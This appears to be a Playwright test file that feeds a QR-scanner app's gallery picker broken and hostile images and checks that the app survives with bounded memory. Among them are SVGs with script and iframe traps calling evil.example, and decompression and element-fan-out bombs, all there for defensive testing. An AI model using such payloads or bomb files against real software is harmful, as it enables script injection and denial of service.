// Odd and hostile files through "Scan from Gallery" in Chromium. Whatever the file, the app keeps
// running and the screen stays usable; a file that holds a code opens exactly its address; a file the
// browser cannot read ends in the unhandled-failure report or in the no-code message, nothing else.
// A picture of hundreds of megapixels must neither take minutes nor unpack itself in memory.
import fs from 'node:fs';
import type { Browser } from '@playwright/test';
import * as fc from 'fast-check';
import { expect, test } from './fixtures';
import { pick, type Outcome } from './screens/gallery';
import { openScannerScreen } from './screens/scanner';
import { recordFigure } from './support/figures';
import {
  animatedGif,
  claimedSizeAvif,
  claimedSizePng,
  cmykJpeg,
  codeSvg,
  flatJpeg,
  os2Bmp,
  oversizedFrameGif,
  oversizedIcon,
  rotated,
  whiteBombPng,
  type PickedFile,
} from './support/hostileFiles';
import { expectNothingLogged } from './support/logs';
import { symbolFrame, matrixFrame, paintMatrix, pngOf, solidFrame } from './support/pictures';
import { qrMatrix } from './support/qr';

/**
 * The bar's text as the screen shows it. Both `unreadable` and `noCode` compare it whole, so a
 * change of wording in the app turns those cases red.
 */
const NO_CODE = 'No valid QR code found in the image.';

// Scripts inside an SVG shown as a picture must never run, nor may it load anything; these would
// leave a mark or a request if they did.
const SVG_TRAPS =
  '<script>parent.__svgRan = true; fetch("https://evil.example/script")</script>' +
  '<image href="https://evil.example/pixel.png" width="1" height="1"/>';
// HTML inside an SVG: the browser will not let the page read back a picture that holds it.
const SVG_HTML =
  '<foreignObject width="10" height="10"><iframe xmlns="http://www.w3.org/1999/xhtml" src="https://evil.example/frame"></iframe></foreignObject>';

/**
 * Lays ten codes out in two rows of five, 295 px apart across and 310 px apart down. For i = 7 the
 * column is 2 and the row 1, so the code starts at left 20 + 590 = 610 and top 20 + 310 = 330. A
 * step must stay wider than a symbol plus its white margin: 25 modules at 10 px take 250 px and
 * leave 45 px free.
 */
function tenCodes(): { file: PickedFile; texts: string[] } {
  const texts = Array.from({ length: 10 }, (_, i) => `ten.example/${i}`);
  const picture = solidFrame(1500, 640);
  texts.forEach((text, i) =>
    paintMatrix(picture, qrMatrix(text), {
      left: 20 + (i % 5) * 295,
      top: 20 + Math.floor(i / 5) * 310,
      px: 10,
    }),
  );
  return { file: { name: 'ten-codes.png', mimeType: 'image/png', buffer: pngOf(picture) }, texts };
}

/**
 * Turns the drawn code into one that exists only in its alpha channel: every pixel ends up black,
 * and just the modules are opaque. A reader that ignores alpha would see a solid black square.
 */
function transparentCode(text: string): Buffer {
  const picture = symbolFrame(text, 8);
  // Black modules on a fully transparent background, as many generators export them.
  for (let i = 0; i < picture.data.length; i += 4) {
    // Alpha has to be taken from red before the next line clears red. The other way round every
    // pixel would read 0, pass the `< 128` test and become opaque. A white pixel (red 255) gets
    // alpha 0, a black one (red 0) gets 255.
    picture.data[i + 3] = picture.data[i] < 128 ? 255 : 0;
    picture.data[i] = picture.data[i + 1] = picture.data[i + 2] = 0;
  }
  return pngOf(picture);
}

// The same bytes on every run, so a failure comes back on the next.
const RANDOM_BYTES = Buffer.from(
  fc.sample(fc.uint8Array({ minLength: 8192, maxLength: 8192 }), { seed: 7, numRuns: 1 })[0],
);

/**
 * Still a frame of pixels, not PNG bytes: the cut-off case encodes it with `pngOf` before cutting.
 */
const codePng = symbolFrame('truncated.example', 8);
/**
 * Built once, since the case's `file` and its `expect` must speak of the same ten texts.
 */
const ten = tenCodes();

/**
 * One file to pick and the verdict on how it ended. `expect` alone decides; `describe` is never
 * checked against it, so the two have to be changed together.
 */
interface Case {
  name: string;
  /**
   * A function, so that a large file is built only when its turn comes in the loop.
   */
  file: () => PickedFile;
  /** the outcomes allowed for this file */
  expect: (outcome: Outcome) => boolean;
  /**
   * The expected ending in words, printed beside the real outcome when a case fails.
   */
  describe: string;
}

const opens = (address: string) => (o: Outcome) => 'opened' in o && o.opened === address;
/**
 * For files where either ending is allowed. Any failure text passes here; the pattern match on
 * `pageErrors` at the end of the test narrows which ones are acceptable. A bar with another text
 * does not pass.
 */
const unreadable = (o: Outcome) => 'failed' in o || ('bar' in o && o.bar === NO_CODE);
/**
 * Stricter than `unreadable`: a reported failure does not count, for a picture that decodes well
 * and merely holds no code.
 */
const noCode = (o: Outcome) => 'bar' in o && o.bar === NO_CODE;
/**
 * Compares the full text, with the error's name in front, so `Error:` and `WorkerDecodeError:` are
 * told apart.
 */
const fails = (text: string) => (o: Outcome) => 'failed' in o && o.failed === text;
/**
 * 7072 × 7072 is 50,013,184 pixels, just over 50 million. The 7071 × 7071 pictures that
 * galleryBounded.spec.ts expects to be read have 49,999,041.
 */
const TOO_LARGE_7072 = 'WorkerDecodeError: The picture is too large to read: 7072 × 7072 pixels';

/** An SVG whose six levels of groups each draw the one below ten times: 10^5 elements from 1 kB. */
function fanOutSvg(levels: number): string {
  // Level 0 is the single rectangle that all the references above finally lead to.
  let groups = '<g id="l0"><rect width="1" height="1"/></g>';
  // Each level adds only ten short tags to the text but multiplies the rectangles drawn by ten:
  // level 1 draws 10, level 2 draws 100, level 5 draws 100,000.
  for (let level = 1; level <= levels; level++)
    groups += `<g id="l${level}">${`<use href="#l${level - 1}"/>`.repeat(10)}</g>`;
  // The groups stand side by side outside any `<defs>`, so each is drawn in its own right too.
  // With 5 levels that makes 1 + 10 + … + 100,000 = 111,111 rectangles.
  return `<svg xmlns="http://www.w3.org/2000/svg" width="100" height="100">${groups}</svg>`;
}

/** The SVG of a code, padded by a comment to `bytes` bytes in all. */
function paddedCodeSvg(text: string, bytes: number): Buffer {
  const svg = codeSvg(text);
  // Counts bytes, not characters, and takes off the 7 of the empty comment's own marks. An SVG of
  // 3,000 bytes padded to 2,097,151 gets 2,094,144 letters. `bytes` must not be smaller than the
  // SVG and those marks together, or `repeat` throws on a negative count.
  const pad = bytes - Buffer.byteLength(svg) - '<!---->'.length;
  return Buffer.from(svg.replace('</svg>', `<!--${'x'.repeat(pad)}--></svg>`));
}

const TOO_MANY_ELEMENTS = 'Error: The picture is too costly to draw: more than 50000 elements';
const MB = 1024 * 1024;

/** A comment segment of a JPEG. */
const comment = [0xff, 0xfe, 0x00, 0x03, 0x61];

/**
 * The cases run in this order in one page, so each also shows that the file before it left the
 * screen working.
 */
const CASES: Case[] = [
  {
    name: 'an empty file',
    file: () => ({ name: 'empty.png', mimeType: 'image/png', buffer: Buffer.alloc(0) }),
    expect: unreadable,
    describe: 'unreadable',
  },
  {
    name: 'a PNG cut off after 60 %',
    // The first 60 % keeps the PNG's signature and size header but loses its closing chunk, so the
    // file starts out as a real picture.
    file: () => {
      const whole = pngOf(codePng);
      return {
        name: 'truncated.png',
        mimeType: 'image/png',
        buffer: whole.subarray(0, Math.floor(whole.length * 0.6)),
      };
    },
    expect: unreadable,
    describe: 'unreadable',
  },
  {
    name: 'random bytes named .png',
    file: () => ({ name: 'random.png', mimeType: 'image/png', buffer: RANDOM_BYTES }),
    expect: unreadable,
    describe: 'unreadable',
  },
  {
    name: 'an HTML page named .png',
    // If the markup were ever run as a page, its script would set `__htmlRan`, which is looked up
    // once all files are done.
    file: () => ({
      name: 'page.png',
      mimeType: 'image/png',
      buffer: Buffer.from('<html><script>parent.__htmlRan = true</script></html>'),
    }),
    expect: unreadable,
    describe: 'unreadable',
  },
  {
    name: 'an SVG of a code',
    file: () => ({
      name: 'code.svg',
      mimeType: 'image/svg+xml',
      buffer: Buffer.from(codeSvg('svg.example/code')),
    }),
    expect: opens('https://svg.example/code'),
    describe: 'opens https://svg.example/code',
  },
  {
    name: 'an SVG of a code with a script and an outside image',
    // The code must still open with the traps in place: refusing the file would fail this case as
    // well.
    file: () => ({
      name: 'traps.svg',
      mimeType: 'image/svg+xml',
      buffer: Buffer.from(codeSvg('svg.example/traps', 8, SVG_TRAPS)),
    }),
    expect: opens('https://svg.example/traps'),
    describe: 'opens https://svg.example/traps',
  },
  {
    name: 'an SVG of a code with an HTML iframe inside',
    file: () => ({
      name: 'html.svg',
      mimeType: 'image/svg+xml',
      buffer: Buffer.from(codeSvg('svg.example/html', 8, SVG_HTML)),
    }),
    expect: unreadable,
    describe: 'unreadable',
  },
  {
    name: 'an SVG of 1 kB whose <use> references fan out to 10^5 elements',
    file: () => ({ name: 'fanout-5.svg', mimeType: 'image/svg+xml', buffer: Buffer.from(fanOutSvg(5)) }),
    expect: fails(TOO_MANY_ELEMENTS),
    describe: TOO_MANY_ELEMENTS,
  },
  {
    name: 'an SVG of 1.5 kB whose <use> references fan out to 10^7 elements',
    file: () => ({ name: 'fanout-7.svg', mimeType: 'image/svg+xml', buffer: Buffer.from(fanOutSvg(7)) }),
    expect: fails(TOO_MANY_ELEMENTS),
    describe: TOO_MANY_ELEMENTS,
  },
  {
    name: 'an SVG holding a data: PNG of 7072 × 7072',
    // The outer SVG is small, and its `<image>` is shown at 1 × 1, so only the size of the
    // embedded PNG itself can give the reason to refuse.
    file: () => ({
      name: 'holds-png.svg',
      mimeType: 'image/svg+xml',
      buffer: Buffer.from(
        codeSvg(
          'svg.example/holds',
          8,
          `<image href="data:image/png;base64,${whiteBombPng(7072).toString('base64')}" width="1" height="1"/>`,
        ),
      ),
    }),
    expect: fails('Error: The picture is too large to read: it holds a picture of 7072 × 7072 pixels'),
    describe: 'Error: The picture is too large to read: it holds a picture of 7072 × 7072 pixels',
  },
  {
    name: 'an SVG of a code of 2 MB less a byte',
    // This case and the next stand on either side of the limit, at 2,097,151 and 2,097,153 bytes.
    file: () => ({
      name: 'under-2mb.svg',
      mimeType: 'image/svg+xml',
      buffer: paddedCodeSvg('svg.example/under', 2 * MB - 1),
    }),
    expect: opens('https://svg.example/under'),
    describe: 'opens https://svg.example/under',
  },
  {
    name: 'an SVG of a code of 2 MB and a byte',
    // The message says 2 MB although the file is a byte over, because the size in it is rounded.
    file: () => ({
      name: 'over-2mb.svg',
      mimeType: 'image/svg+xml',
      buffer: paddedCodeSvg('svg.example/over', 2 * MB + 1),
    }),
    expect: fails('Error: The file is too large to read: 2 MB'),
    describe: 'Error: The file is too large to read: 2 MB',
  },
  {
    name: 'a PNG whose header claims 30000 × 30000',
    file: () => ({ name: 'claims-30000.png', mimeType: 'image/png', buffer: claimedSizePng(30000, 30000) }),
    expect: unreadable,
    describe: 'unreadable',
  },
  {
    name: 'a valid 16000 × 16000 PNG of 51 kB (256 megapixels)',
    // Either ending will do here; what matters is the memory bound checked after the loop, since
    // 256 million pixels at 4 bytes each would fill about 1 GB.
    file: () => ({ name: 'bomb-16000.png', mimeType: 'image/png', buffer: whiteBombPng(16000) }),
    expect: unreadable,
    describe: 'unreadable',
  },
  {
    name: 'an animated GIF, a different code in each frame',
    // The frames hold different addresses, so reading the wrong one shows up as the wrong page
    // opened.
    file: () => ({
      name: 'animated.gif',
      mimeType: 'image/gif',
      buffer: animatedGif([symbolFrame('gif.example/first', 8), symbolFrame('gif.example/second', 8)]),
    }),
    expect: opens('https://gif.example/first'),
    describe: 'opens the first frame, https://gif.example/first',
  },
  {
    name: 'a CMYK JPEG',
    file: () => ({
      name: 'cmyk.jpg',
      mimeType: 'image/jpeg',
      buffer: cmykJpeg(symbolFrame('cmyk.example/code', 8)),
    }),
    expect: opens('https://cmyk.example/code'),
    describe: 'opens https://cmyk.example/code',
  },
  {
    name: 'a 1 × 1 picture',
    file: () => ({ name: 'one-pixel.png', mimeType: 'image/png', buffer: pngOf(solidFrame(1, 1)) }),
    expect: noCode,
    describe: 'the no-code message',
  },
  {
    name: 'a 7072 × 7072 JPEG with 70 fill bytes before its frame header',
    // JPEG allows any number of 0xff bytes before a marker, so a search for the frame header has
    // to pass over all 70 to find the size.
    file: () => ({
      name: 'fill-bytes.jpg',
      mimeType: 'image/jpeg',
      buffer: flatJpeg(7072, 7072, new Array(70).fill(0xff)),
    }),
    expect: fails(TOO_LARGE_7072),
    describe: TOO_LARGE_7072,
  },
  {
    name: 'a 7072 × 7072 JPEG with 65 comments before its frame header',
    // `fill` repeats one five-byte segment 65 times and `flat` joins them into 325 bytes, all of
    // which come before the size.
    file: () => ({
      name: 'comments.jpg',
      mimeType: 'image/jpeg',
      buffer: flatJpeg(7072, 7072, new Array(65).fill(comment).flat()),
    }),
    expect: fails(TOO_LARGE_7072),
    describe: TOO_LARGE_7072,
  },
  {
    name: 'a GIF whose first frame is 7072 × 7072 on a 1 × 1 screen',
    // The size in the expected message is the frame's, not the 1 × 1 the file states for its
    // screen.
    file: () => ({ name: 'frame.gif', mimeType: 'image/gif', buffer: oversizedFrameGif(7072, 7072) }),
    expect: fails(TOO_LARGE_7072),
    describe: TOO_LARGE_7072,
  },
  {
    name: 'an icon listed as 16 × 16 holding a PNG of 7072 × 7072',
    // The refusal must name the size of the PNG inside, not the 16 × 16 of the icon's own list.
    file: () => ({ name: 'big.ico', mimeType: 'image/x-icon', buffer: oversizedIcon(7072, 7072) }),
    expect: fails(TOO_LARGE_7072),
    describe: TOO_LARGE_7072,
  },
  {
    name: 'an AVIF of 2.5 kB whose item is 7072 × 7072',
    file: () => ({ name: 'big.avif', mimeType: 'image/avif', buffer: claimedSizeAvif(7072, 7072) }),
    expect: fails(TOO_LARGE_7072),
    describe: TOO_LARGE_7072,
  },
  {
    name: 'a BMP of a code with the 12-byte header of OS/2',
    file: () => ({
      name: 'os2.bmp',
      mimeType: 'image/bmp',
      buffer: os2Bmp(symbolFrame('os2.example/code', 8)),
    }),
    expect: opens('https://os2.example/code'),
    describe: 'opens https://os2.example/code',
  },
  {
    name: 'a photo with 10 codes',
    file: () => ten.file,
    // Which of the ten is found first is left open, but an address outside the list fails.
    expect: (o) => 'opened' in o && ten.texts.map((t) => `https://${t}`).includes(o.opened),
    describe: 'opens one of the ten',
  },
  {
    name: 'a code turned a quarter turn',
    file: () => {
      const matrix = rotated(qrMatrix('rotated.example/90'));
      return {
        name: 'rotated.png',
        mimeType: 'image/png',
        buffer: pngOf(
          matrixFrame(matrix.modules, matrix.size, {
            width: matrix.size * 8,
            height: matrix.size * 8,
            modulePixels: 8,
          }),
        ),
      };
    },
    expect: opens('https://rotated.example/90'),
    describe: 'opens https://rotated.example/90',
  },
  {
    name: 'a code on a transparent background',
    file: () => ({
      name: 'transparent.png',
      mimeType: 'image/png',
      buffer: transparentCode('clear.example/code'),
    }),
    expect: opens('https://clear.example/code'),
    describe: 'opens https://clear.example/code',
  },
];

/** Peak resident memory of the browser's renderer and GPU processes, in MB (Linux /proc). */
async function peakMemoryMb(browser: Browser): Promise<number> {
  const cdp = await browser.newBrowserCDPSession();
  const { processInfo } = (await cdp.send('SystemInfo.getProcessInfo')) as {
    processInfo: { type: string; id: number }[];
  };
  await cdp.detach();
  // VmHWM is each process's own highest mark and does not fall when memory is freed, so a short
  // peak between two calls still shows in the second. The processes need not have peaked together,
  // so the sum can lie above what they ever held at once.
  let kb = 0;
  for (const { type, id } of processInfo) {
    if (type !== 'renderer' && type !== 'GPU') continue;
    // A process may end between the list and the read (the browser starts and ends them as it
    // needs): it holds no memory any more.
    let status = '';
    try {
      status = fs.readFileSync(`/proc/${id}/status`, 'utf8');
    } catch {
      continue;
    }
    // A process that has ended but is still listed has no VmHWM line; it counts as 0.
    kb += Number(/VmHWM:\s+(\d+)/.exec(status)?.[1] ?? 0);
  }
  return kb / 1024;
}

// The camera sees no code, so whatever opens comes from a picked file. Page errors are allowed
// because a refused file is reported as one.
test.use({ fakeCamera: { code: null }, allowPageErrors: true });

test(`${CASES.length} files: each ends as it should, the screen stays usable, memory and time stay bounded`, async ({
  page,
  context,
  messageBars,
  pageRecord,
}) => {
  test.setTimeout(300_000);
  const scanner = await openScannerScreen(page, context);
  const browser = context.browser()!;
  const choose = (file: PickedFile, timeout = 15_000) =>
    pick(scanner, messageBars, pageRecord, file, timeout);
  // A first ordinary pick readies the decoder, so that the baseline holds it.
  expect(
    await choose({
      name: 'warm-up.png',
      mimeType: 'image/png',
      buffer: pngOf(symbolFrame('warm.example/code', 8)),
    }),
  ).toEqual({ opened: 'https://warm.example/code' });
  const baselineMb = await peakMemoryMb(browser);

  // Outcomes are gathered and judged after the loop, so one run names every file that went wrong,
  // not just the first.
  const results: { file: string; expected: string; outcome: Outcome; ms: number; ok: boolean }[] = [];
  for (const c of CASES) {
    // Built before the clock starts: drawing and encoding a large file is not part of the time
    // recorded for the app.
    const file = c.file();
    const started = Date.now();
    const outcome = await choose(file);
    results.push({
      file: c.name,
      expected: c.describe,
      outcome,
      ms: Date.now() - started,
      ok: c.expect(outcome),
    });
  }
  const peakMb = await peakMemoryMb(browser);

  // Recorded before the checks below, so the figures are kept even when one of them fails.
  recordFigure('hostile gallery files', {
    files: results.length,
    memoryGrowthMb: Math.round(peakMb - baselineMb),
    results: results.map(({ file, outcome, ms }) => ({ file, outcome, ms })),
  });
  expect(results.filter((r) => !r.ok)).toEqual([]);
  // The only failures that may reach the page are pictures the browser could not read or the app refused.
  for (const error of pageRecord.pageErrors)
    expect(error).toMatch(
      /EncodingError|SecurityError|cannot be decoded|cannot be read|too large|too costly/i,
    );
  // Unpacking 256 megapixels would take a gigabyte; reading the pictures above needs a fraction of it.
  expect(peakMb - baselineMb).toBeLessThan(400);
  expect(
    await page.evaluate(() => {
      const marks = window as unknown as { __svgRan?: boolean; __htmlRan?: boolean };
      // A mark is either true or unset, so this gives true if either script ran and false only if
      // neither did.
      return marks.__svgRan ?? marks.__htmlRan ?? false;
    }),
  ).toBe(false);

  // Still usable: the gallery opens a code again, and the back arrow leads home.
  expect(
    await choose({
      name: 'after.png',
      mimeType: 'image/png',
      buffer: pngOf(symbolFrame('after.example/code', 8)),
    }),
  ).toEqual({ opened: 'https://after.example/code' });
  await scanner.back.click();
  await expect(page.getByRole('button', { name: 'Scan QR Code' })).toBeVisible();
  // The hosts and addresses of the codes picked above; a new case with a host of its own has to be
  // added for this check to cover it.
  expectNothingLogged(pageRecord, [
    'svg.example',
    'gif.example',
    'cmyk.example',
    'ten.example',
    'rotated.example',
    'clear.example',
    'os2.example',
    'warm.example/code',
    'after.example/code',
  ]);
});
